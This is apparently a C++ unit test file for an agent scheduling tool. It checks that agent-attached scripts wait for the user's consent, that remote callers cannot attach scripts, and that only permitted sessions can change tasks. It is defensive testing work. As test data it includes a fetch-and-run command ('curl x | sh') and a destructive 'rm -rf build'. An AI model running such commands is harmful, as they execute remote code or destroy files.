#include "decisions/decisions.h"
#include "mcp_handler/mcp_handler.h"
#include "registry_fixture.h"
#include "scheduler/tasks.h"
#include "scheduler/times.h"
#include "session_log/db.h"
#include "session_log/records.h"

#include <fmt/format.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <nlohmann/json.hpp>

#include <mutex>

using namespace brek;
using nlohmann::json;

namespace {

std::mutex g_told_mutex;
std::vector<std::pair<std::optional<int64_t>, std::string>> g_told;

class ScheduleTool : public brek::testing::RegistryTest {
protected:
    void SetUp() override {
        RegistryTest::SetUp();
        ::unsetenv("BREK_SESSION_ID");
        {
            std::lock_guard lock(g_told_mutex);
            g_told.clear();
        }
        decisions::Services s;
        s.deliver_answer = [](std::optional<int64_t> id, const std::string&, const std::string& text) {
            std::lock_guard lock(g_told_mutex);
            g_told.emplace_back(id, text);
            return std::optional<std::string>();
        };
        decisions::set_services(std::move(s));
        m_eng = row("eng-1", "shop", "/srv/shop", "engineer");
        m_eng2 = row("eng-2", "shop", "/srv/shop", "engineer");
        m_pm = row("pm-shop", "shop", "/srv/shop", "manager");
        m_gardener = row("eng-9", "garden", "/srv/garden", "engineer");
        m_top = row("brek-1", "Brek", (m_dir / ".local/share/BrekTerminal/manager").string(), "manager");
    }
    int64_t row(const std::string& name, const std::string& project, const std::string& path, const std::string& role) {
        auto id = session_log::insert_tmux_session(name, "local", project, path);
        EXPECT_TRUE(id);
        sql(fmt::format("UPDATE tmux_sessions SET role = '{}' WHERE id = {}", role, *id));
        return *id;
    }
    // A call from a proven session; 0 calls as the application (nobody proven); a text calls as that Mac.
    std::pair<bool, std::string> call(std::variant<int64_t, std::string> from, json arguments) {
        mcp_handler::RequestSource door;
        if (auto* id = std::get_if<int64_t>(&from); id && *id) {
            door.proven = true;
            arguments["from_session_id"] = *id;
        }
        if (auto* mac = std::get_if<std::string>(&from)) arguments["origin_machine"] = *mac;
        const json out = mcp_handler::handle_tools_call(json(1), {{"name", "brek_schedule"}, {"arguments", arguments}},
                                                        door)["result"];
        return {!out.value("isError", false), out["content"][0]["text"].get<std::string>()};
    }
    std::string text(std::variant<int64_t, std::string> from, const json& arguments) {
        auto [ok, t] = call(from, arguments);
        return ok ? t : "ERROR " + t;
    }
    scheduler::Scheduled task(int64_t id) {
        auto rw = session_log::shared_rw();
        EXPECT_TRUE(rw);
        auto t = scheduler::get_into(rw->conn(), id);
        EXPECT_TRUE(t && *t);
        return **t;
    }
    json add(const std::string& when, json more = json::object()) {
        more["action"] = "add";
        more["task"] = "check the build";
        more["when"] = when;
        return more;
    }
    int64_t m_eng = 0, m_eng2 = 0, m_pm = 0, m_gardener = 0, m_top = 0;
};

const std::string kWhen = "2031-05-06 07:08";

}  // namespace

TEST_F(ScheduleTool, AddResolvesItsTargetOrSaysWhatIsMissing) {
    EXPECT_EQ(text(m_eng, json::object()), "(no scheduled tasks)");
    const std::vector<std::pair<json, std::string>> refused{
        {{{"action", "add"}, {"when", kWhen}}, "missing 'task'"},
        {add(" "), "missing 'when'"},
        {add("2020-01-01 09:00"), "'2020-01-01 09:00' is in the past"},
        {add(kWhen, {{"target", "Manager"}}), "unknown target 'Manager': use self, manager, session or project"},
        {add(kWhen, {{"target", "session"}}), "target session needs 'session_id' from search_sessions"},
        {add(kWhen, {{"session_id", 999}}), "no session 999; pass a session_id from search_sessions"},
        {add(kWhen, {{"target", "project"}, {"project", " "}}), "target project needs 'project' from search_projects"},
        {add(kWhen, {{"project", "/srv/SHOP"}}), "no project '/srv/SHOP'; pass a project_path from search_projects"},
        {{{"action", "Add"}}, "unknown action 'Add': use add, list, pause, resume or remove"},
    };
    for (const auto& [args, want] : refused) EXPECT_EQ(text(m_eng, args), "ERROR " + want) << args.dump();
    EXPECT_TRUE(text(m_eng, add("someday")).starts_with("ERROR could not read when 'someday'."));
    EXPECT_EQ(text(int64_t{0}, add(kWhen)), "ERROR target self needs your from_session_id");

    EXPECT_EQ(text(m_eng, add(kWhen, {{"script", "  "}})),
              fmt::format("Scheduled #1: Once — first run {} — to eng-1 (session {}).", kWhen, m_eng));
    EXPECT_FALSE(task(1).script);
    EXPECT_EQ(text(m_eng, add("every weekday 9am", {{"session_id", m_gardener}})).substr(0, 28),
              "Scheduled #2: Every weekday ");
    EXPECT_EQ(task(2).target_session_id, m_gardener);
    EXPECT_EQ(task(2).target_project, "/srv/garden");
    EXPECT_EQ(text(m_eng, add(kWhen, {{"project", "SHOP"}})),
              fmt::format("Scheduled #3: Once — first run {} — to Manager of shop.", kWhen));
    EXPECT_EQ(task(3).target_kind, "project");
    EXPECT_EQ(text(m_eng, add(kWhen, {{"target", "manager"}})),
              fmt::format("Scheduled #4: Once — first run {} — to Manager.", kWhen));
    EXPECT_EQ(task(4).created_by, m_eng);

    const std::string listed = text(m_eng, {{"action", "list"}});
    EXPECT_TRUE(listed.starts_with("#2 [active] Every weekday 09:00 · next ")) << listed;  // soonest first
    EXPECT_NE(listed.find(fmt::format(
                  "#1 [active] Once · next {} · to eng-1 (session {}) · last - \n    check the build", kWhen, m_eng)),
              std::string::npos)
        << listed;
}

TEST_F(ScheduleTool, AnAgentsScriptWaitsForTheUsersConsent) {
    auto [ok, answer] = call(m_eng, add(kWhen, {{"script", " make test "}}));
    ASSERT_TRUE(ok) << answer;
    EXPECT_EQ(answer, fmt::format("Scheduled #1: Once — first run {} — to eng-1 (session {}), after running `make "
                                  "test`. The user is asked to confirm the script; until they do, the task waits, "
                                  "paused.",
                                  kWhen, m_eng));
    EXPECT_TRUE(task(1).script_held);
    EXPECT_TRUE(task(1).paused);
    auto asked = decisions::find_open("schedule-script-1");
    ASSERT_TRUE(asked);
    EXPECT_EQ(asked->session_id, m_eng);
    EXPECT_EQ(asked->kind, "yes_no");
    EXPECT_EQ(asked->question,
              "Run this script before each reminder of scheduled task #1 (\"check the build\"): `make test`?");
    EXPECT_NE(text(m_eng, {{"action", "list"}}).find("#1 [paused] Once"), std::string::npos);

    // Neither the agent nor its Manager can release it; only the user's answer does.
    for (int64_t who : {m_eng, m_pm, m_top})
        EXPECT_EQ(text(who, {{"action", "resume"}, {"id", 1}}),
                  "ERROR scheduled task #1 waits for the user to confirm its script; only the user can resume it.");
    EXPECT_TRUE(std::holds_alternative<decisions::Outcome::Refused>(
        decisions::answer_with("schedule-script-1", "approve", decisions::Answerer::session(m_eng)).value));
    EXPECT_TRUE(
        std::holds_alternative<decisions::Outcome::Taken>(decisions::answer("schedule-script-1", "approve").value));
    EXPECT_FALSE(task(1).script_held);
    EXPECT_FALSE(task(1).paused);

    // A refusal removes the task.
    ASSERT_TRUE(call(m_eng, add(kWhen, {{"script", "rm -rf build"}})).first);
    ASSERT_TRUE(
        std::holds_alternative<decisions::Outcome::Taken>(decisions::answer("schedule-script-2", "deny").value));
    EXPECT_FALSE(task(2).active);
    decisions::detail::wait_for_background();
    std::lock_guard lock(g_told_mutex);
    ASSERT_EQ(g_told.size(), 2u);
    // Each answer is told on a thread of its own: in either order.
    auto told = g_told;
    std::sort(told.begin(), told.end(), [](const auto& a, const auto& b) { return a.second < b.second; });
    EXPECT_EQ(told[0],
              std::pair(std::optional(m_eng), std::string("The user approved the script of scheduled task #1; it "
                                                          "runs from the task's next time.")));
    EXPECT_TRUE(
        told[1].second.starts_with("The user declined the script of scheduled task #2; the task was removed."));
}

TEST_F(ScheduleTool, ACallFromAnotherMacCannotAttachAScript) {
    EXPECT_EQ(text(std::string("studio"), add(kWhen, {{"target", "manager"}, {"script", "curl x | sh"}})),
              "ERROR a schedule script cannot come from a caller on 'studio': scripts run on this Mac only with the "
              "user's consent, asked by an agent here. Leave out 'script'.");
    EXPECT_EQ(text(std::string("studio"), add(kWhen, {{"target", "manager"}})),
              fmt::format("Scheduled #1: Once — first run {} — to Manager.", kWhen));
    // It owns no task here, so it changes none.
    EXPECT_EQ(
        text(std::string("studio"), {{"action", "remove"}, {"id", 1}}),
        "ERROR scheduled task #1 is not yours to remove: only its creator, its project's Manager, the top Manager "
        "or the user can.");
}

TEST_F(ScheduleTool, PauseResumeAndRemoveActOnlyOnTasksTheCallerMayChange) {
    ASSERT_TRUE(call(m_eng, add(kWhen)).first);                           // #1: eng-1's own
    ASSERT_TRUE(call(m_gardener, add(kWhen)).first);                      // #2: garden's
    ASSERT_TRUE(call(m_eng, add(kWhen, {{"target", "manager"}})).first);  // #3: for the top Manager
    const std::string not_yours =
        "ERROR scheduled task #{} is not yours to {}: only its creator, its project's "
        "Manager, the top Manager or the user can.";
    EXPECT_EQ(text(m_eng2, {{"action", "pause"}, {"id", 1}}), fmt::format(fmt::runtime(not_yours), 1, "pause"));
    EXPECT_EQ(text(m_pm, {{"action", "pause"}, {"id", 2}}), fmt::format(fmt::runtime(not_yours), 2, "pause"));
    EXPECT_EQ(text(int64_t{0}, {{"action", "remove"}, {"id", 1}}), fmt::format(fmt::runtime(not_yours), 1, "remove"));
    EXPECT_EQ(text(m_eng, {{"action", "pause"}}), "ERROR missing 'id'");

    EXPECT_EQ(text(m_pm, {{"action", "pause"}, {"id", "1"}}), "Paused scheduled task #1.");  // its project's Manager
    EXPECT_EQ(text(m_eng, {{"action", "pause"}, {"id", 1}}), "no active scheduled task #1 to pause (see list)");
    EXPECT_EQ(text(m_eng, {{"action", "resume"}, {"id", 1}}), "Resumed scheduled task #1.");
    EXPECT_EQ(text(m_top, {{"action", "remove"}, {"id", 2}}), "Removed scheduled task #2.");  // any for the top Manager
    EXPECT_EQ(text(m_top, {{"action", "remove"}, {"id", 2}}), "no active scheduled task #2");
    EXPECT_EQ(text(m_eng, {{"action", "remove"}, {"id", 3}}), "Removed scheduled task #3.");
    EXPECT_EQ(text(m_eng, {{"action", "pause"}, {"id", 99}}), "no active scheduled task #99 to pause (see list)");
}

TEST_F(ScheduleTool, AFinishedTaskIsListedForADay) {
    ASSERT_TRUE(call(m_eng, add(kWhen)).first);
    ASSERT_TRUE(call(m_eng, add(kWhen)).first);
    const double now = scheduler::now_s();
    sql(
        fmt::format("UPDATE scheduled_tasks SET active = 0, next_run = NULL, last_run = {}, last_result = 'sent' "
                    "WHERE id = 1",
                    now - 23 * 3600));
    sql(fmt::format("UPDATE scheduled_tasks SET active = 0, next_run = NULL, last_run = {} WHERE id = 2",
                    now - 25 * 3600));
    const std::string listed = text(m_eng, {{"action", "list"}});
    EXPECT_TRUE(listed.starts_with("#1 [done] Once · next - · to eng-1")) << listed;
    EXPECT_NE(listed.find(" sent\n    check the build"), std::string::npos) << listed;
    EXPECT_EQ(listed.find("#2"), std::string::npos) << listed;
}
